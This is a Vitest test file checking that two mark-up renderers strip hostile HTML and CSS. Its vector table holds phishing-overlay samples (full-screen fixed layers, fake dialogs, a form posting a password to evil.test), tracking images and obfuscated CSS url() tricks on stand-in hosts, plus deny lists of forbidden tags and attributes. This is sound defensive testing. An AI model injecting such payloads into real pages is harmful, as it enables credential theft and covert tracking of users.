// @vitest-environment jsdom
// DOMPurify needs a faithful DOM: under happy-dom its sanitising is known to be broken.
import { describe, expect, it } from "vitest";
import type { MarkupPolicy } from "../core/common/safeMarkup.ts";
import { rulesMarkup } from "./menu/rulesMarkup.ts";
import { newsDetail_renderBody } from "./news/newsBody.ts";

/** Both places that show backend mark-up, with the chain allowing one picture host. */
const POLICY: MarkupPolicy = { mediaHosts: ["cdn.example.com"] };
/**
 * The keys of this table drive the describe.each below, so a renderer added here runs against
 * every vector and every kept style. Both entries are reduced to one signature, with an empty
 * callback filling the news renderer's second parameter.
 */
const RENDERERS = {
  news: (markup: string) => newsDetail_renderBody(markup, () => {}, POLICY),
  rules: (markup: string) => rulesMarkup(markup, POLICY),
};

function render(renderer: keyof typeof RENDERERS, markup: string): HTMLElement {
  const box = document.createElement("div");
  box.append(RENDERERS[renderer](markup));
  // Replaces the box of the previous case, so the document holds one rendering at a time.
  document.body.replaceChildren(box);
  return box;
}

/**
 * A selector list for matches(): one hit on the element itself is enough, whatever its attributes.
 */
const FORBIDDEN =
  "form, input, button, textarea, select, area, map, iframe, object, embed, dialog, svg, style";
/**
 * Properties that may not survive in an inline style at all, whatever their value. Margins and
 * font size are judged by value instead, since moderate ones are allowed.
 */
const MOVING = ["position", "inset", "top", "left", "transform", "z-index", "float", "display"];
/**
 * Covers just the two foreign hosts used in the vectors, so a vector with another host needs it
 * added here. The pattern must stay without the g flag: test() would then remember its last
 * position between calls and could miss a match.
 */
const FOREIGN = /tracker\.test|evil\.test/;

/** Everything in the rendered box that could move, cover, leave or phone home. */
function offences(box: HTMLElement): string[] {
  // Offences are gathered rather than thrown at the first one, so a failing case lists everything
  // that got through.
  const found: string[] = [];
  // Looks at descendants alone; the box is the test's own element and is not judged.
  for (const element of Array.from(box.querySelectorAll<HTMLElement>("*"))) {
    const tag = element.tagName.toLowerCase();
    if (element.matches(FORBIDDEN)) found.push(`<${tag}>`);
    for (const { name, value } of Array.from(element.attributes)) {
      // The pattern is anchored at both ends, so plain names match exactly while form.* also takes
      // formaction and on.* takes every event handler attribute.
      if (/^(class|id|name|role|usemap|background|popover.*|aria-.*|data-.*|on.*|form.*)$/.test(name))
        found.push(`${tag}[${name}]`);
      // Runs on the value of each attribute, whatever its name, which is how src, srcset and
      // poster are covered without being listed above.
      if (FOREIGN.test(value)) found.push(`${tag}[${name}] fetches ${value}`);
      // Reads the attribute's text, not the parsed style. The escaped vector never contains "url("
      // literally, so the backslash alone has to count as an offence.
      if (name === "style" && /url\(|var\(|\\/i.test(value)) found.push(`${tag} style ${value}`);
    }
    for (const property of MOVING) {
      if (element.style.getPropertyValue(property) !== "") found.push(`${tag} ${property}`);
    }
    // Asking side by side also covers the margin shorthand, which the style object splits up:
    // "margin:8px 0" gives 8px at the top and passes, while "-500px" starts with a minus and is
    // reported.
    for (const side of ["top", "right", "bottom", "left"]) {
      if (element.style.getPropertyValue(`margin-${side}`).startsWith("-"))
        found.push(`${tag} margin-${side}`);
    }
    // With no font size set this is NaN, but the px test then fails first and nothing is reported.
    // "400px" gives 400 and exceeds the limit of 40; the 18px case further down stays below it.
    const size = Number.parseFloat(element.style.fontSize);
    if (element.style.fontSize.endsWith("px") && size > 40) found.push(`${tag} font-size ${size}px`);
  }
  return found;
}

/**
 * Each row is a case name and its mark-up. Paths under /media/ in a row are permitted, so an
 * element may remain as long as the foreign part goes: the video can keep its src but not its
 * poster.
 */
const VECTORS: [string, string][] = [
  [
    "a fixed block over the whole screen",
    '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">偽の画面</div>',
  ],
  ["a block lifted over the toolbar", '<p style="position:absolute;top:-120px;left:0">上へ</p>'],
  ["a transform that moves the text away", '<p style="transform:translateY(-300px)">移動</p>'],
  ["a negative margin over the title", '<p style="margin-top:-500px">重ね</p>'],
  ["text too large for the screen", '<span style="font-size:400px">大</span>'],
  [
    "a background fetched from elsewhere",
    '<span style="background-image:url(https://tracker.test/p.png)">背景</span>',
  ],
  [
    "an address hidden in a CSS variable",
    '<span style="--u:url(https://tracker.test/p.png);background:var(--u)">変数</span>',
  ],
  [
    "an address hidden behind an escape",
    '<span style="background:u\\72l(https://tracker.test/p.png)">エスケープ</span>',
  ],
  [
    "a form that replaces the app with a remote page",
    '<form action="https://evil.test/login" method="post"><input name="pw"><button>送信</button></form>',
  ],
  [
    "an image button that submits",
    '<input type="image" src="https://evil.test/b.png" formaction="https://evil.test/">',
  ],
  [
    "an image map area that navigates",
    '<img src="/media/map.svg" usemap="#m"><map name="m"><area shape="default" href="https://evil.test/"></map>',
  ],
  ["a picture from an unlisted host", '<img src="https://tracker.test/p.png" alt="">'],
  [
    "a picture set with an unlisted candidate",
    '<img src="/media/a.svg" srcset="https://tracker.test/p.png 2x">',
  ],
  [
    "a video poster from an unlisted host",
    '<video src="/media/a.mp4" poster="https://tracker.test/p.png"></video>',
  ],
  [
    "a table background from an unlisted host",
    '<table background="https://tracker.test/p.png"><tr><td>表</td></tr></table>',
  ],
  ["a picture inside SVG", '<svg><image href="https://tracker.test/p.png"></image></svg>'],
  ["the app's own full-screen layer class", '<div class="dialog-layer">偽のダイアログ</div>'],
  ["a popover and an open dialog", '<div popover="manual">浮き</div><dialog open>窓</dialog>'],
  ["a fake screen marker", '<div data-page="page/home" id="app">偽のホーム</div>'],
  ["a fake alert for screen readers", '<div role="alertdialog" aria-modal="true">パスワードを入力</div>'],
];

// The cast is needed because Object.keys returns plain strings, while render accepts only the
// table's own keys.
describe.each(Object.keys(RENDERERS) as (keyof typeof RENDERERS)[])("hostile mark-up in %s", (renderer) => {
  it.each(VECTORS)("leaves nothing of %s that moves, covers, leaves or fetches", (_case, markup) => {
    expect(offences(render(renderer, markup))).toEqual([]);
  });

  // The counterpart of the vectors: without these cases a renderer that dropped every style would
  // pass. Expected values are written as the DOM reports them, so #c00 becomes rgb(204, 0, 0).
  it.each([
    [
      "colour and weight",
      '<span style="color:#c00;font-weight:bold">赤</span>',
      { color: "rgb(204, 0, 0)", "font-weight": "bold" },
    ],
    ["a size within bounds", '<span style="font-size:18px">中</span>', { "font-size": "18px" }],
    [
      "alignment and margins",
      '<p style="text-align:center;margin:8px 0">中央</p>',
      { "text-align": "center", "margin-top": "8px" },
    ],
  ])("keeps %s", (_case, markup, expected) => {
    // Expects the styled element to be the box's first child; a renderer that put a wrapper around
    // the text would have the wrapper examined instead.
    const element = render(renderer, markup).firstElementChild as HTMLElement;
    for (const [name, value] of Object.entries(expected))
      expect(element.style.getPropertyValue(name)).toBe(value);
  });

  // One source for each way a picture can be allowed: a path on the app's own origin, and the
  // single host named in POLICY.
  it.each([
    ["the app's own media", "/media/wash.svg"],
    ["a host on the chain's list", "https://cdn.example.com/wash.png"],
  ])("shows a picture from %s", (_case, src) => {
    // Reads the attribute rather than the src property, which would turn "/media/wash.svg" into an
    // absolute address and never equal the input.
    expect(render(renderer, `<img src="${src}" alt="">`).querySelector("img")?.getAttribute("src")).toBe(src);
  });
});
